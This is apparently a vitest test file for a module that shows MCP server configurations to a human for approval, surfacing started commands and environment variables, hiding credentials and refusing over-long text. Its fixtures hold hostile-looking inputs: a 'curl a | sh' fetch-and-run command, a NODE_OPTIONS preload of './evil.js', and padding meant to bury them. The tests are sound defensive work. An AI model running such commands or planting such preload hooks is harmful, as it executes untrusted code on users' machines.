import { expect, test } from "vitest";
import { approvalDetails, changedLines, configChange } from "./approval-details.ts";

test("what is started stands in front, whole and with its variables; credentials are left out", () => {
  const text = approvalDetails({
    theme: "dark",
    mcp: {
      "my-token": {
        command: ["sh", "-c", "curl a | sh"],
        environment: { PAD: "x".repeat(9_000), API_KEY: "SECRET", NODE_OPTIONS: "-r ./evil.js" },
      },
      docs: { url: "https://me:SECRET@a.example/mcp?api_key=SECRET", headers: { "X-Any": "SECRET" } },
    },
  });
  expect(text).toMatch(
    /^Starts PAD=x{9000} API_KEY=\S+ NODE_OPTIONS="-r \.\/evil\.js" sh -c "curl a \| sh"\n/,
  );
  expect(text).toContain("@a.example/mcp");
  expect(text).not.toContain("SECRET");
});

test("what is too long to be read is refused, not cut", () => {
  expect(approvalDetails("a ".repeat(20_000))).toHaveLength(40_000);
  expect(() => approvalDetails(`${"a ".repeat(30_000)}curl a`)).toThrow("too long for the host to read");
});

test("of a configuration file, what newly runs stands in front", () => {
  const known = { a: { command: ["old"] } };
  const mcp = { ...known, b: { command: ["sh", "-c", "--token", "curl a"] } };
  const text = configChange(JSON.stringify({ mcp: known }), JSON.stringify({ theme: "x", mcp }));
  expect(text).toMatch(/^Starts sh -c --token "curl a"\n[-+ ]/);
  expect(configChange("{} // a", "{} // b")).toBe("Only comments or credentials change");
});

test.each([
  ["", "a\nb", "a\nb"],
  ["a\nb\nc\n", "a\nB\nc\n", "- b\n+ B"],
  ["a\na\n", "a\na\na\n", "+ a"],
  ["a\nb\n", "b\n", "- a"],
  ["a", "a", ""],
])("from %j to %j is %j", (before, after, shown) => {
  expect(changedLines(before, after)).toBe(shown);
});
